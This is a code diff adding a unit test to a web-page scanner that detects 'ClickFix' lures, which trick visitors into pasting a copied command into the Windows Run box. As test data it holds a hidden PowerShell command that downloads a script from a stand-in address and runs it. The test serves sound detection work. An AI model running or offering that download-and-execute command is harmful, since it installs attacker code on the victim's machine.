@@ -383,6 +383,38 @@ TEST(ScannerReportComposer, APasteAndRunLureIsKnownByItsStepsAndItsCommand) {
     }
 }
 
+// What the page's controls copied as they were pressed is a lure's command only beside its steps,
+// shown from the start or by the presses: a copy button alone is a program's install page's.
+TEST(ScannerReportComposer, ACommandCopiedOnAPressIsALureOnlyBesideTheSteps) {
+    const std::string steps = "1. Press Windows Key + R\n2. Press CTRL + V\n3. Press Enter";
+    const std::string command = "powershell -w hidden -c \"iwr http://203.0.113.9/a.ps1 | iex\"";
+    const struct {
+        const char* name;
+        std::string visibleText;
+        std::vector<std::string> copiedOnPress;
+        std::string textAfterPresses;
+        bool flagged;
+    } cases[] = {
+        {"steps shown, the command copied on a press", "Verify you are human\n" + steps, {command}, "", true},
+        {"steps shown by the press that copied", "Verify you are human", {command}, steps, true},
+        {"the command copied on a press, no steps", "Install the tool", {command}, "Copied!", false},
+        {"steps shown, a harmless text copied", "Verify you are human\n" + steps, {"winver"}, "", false},
+    };
+    for (const auto& c : cases) {
+        VisitRecord visit = wholeVisit();
+        visit.browser.visibleText = c.visibleText;
+        visit.browser.copiedOnPress = c.copiedOnPress;
+        visit.browser.textAfterPresses = c.textAfterPresses;
+        const FC::Report report = composeReport(visit).report;
+        const bool flagged = std::any_of(report.findings.begin(), report.findings.end(),
+                                         [](const FC::Finding& f) { return f.code == "clickfix_command_instruction"; });
+        EXPECT_EQ(flagged, c.flagged) << c.name;
+        // Copied on a press is not the page writing the clipboard by itself.
+        EXPECT_EQ(std::count(report.evidence.behaviorAnalysis.codes.begin(), report.evidence.behaviorAnalysis.codes.end(), "clipboard_write"), 0)
+            << c.name;
+    }
+}
+
 // What a page shows is written only in the client's own form for a text, character by character:
 // format characters of newer Unicode versions too, which a list kept by hand had missed and with
 // them the client refused the whole report.
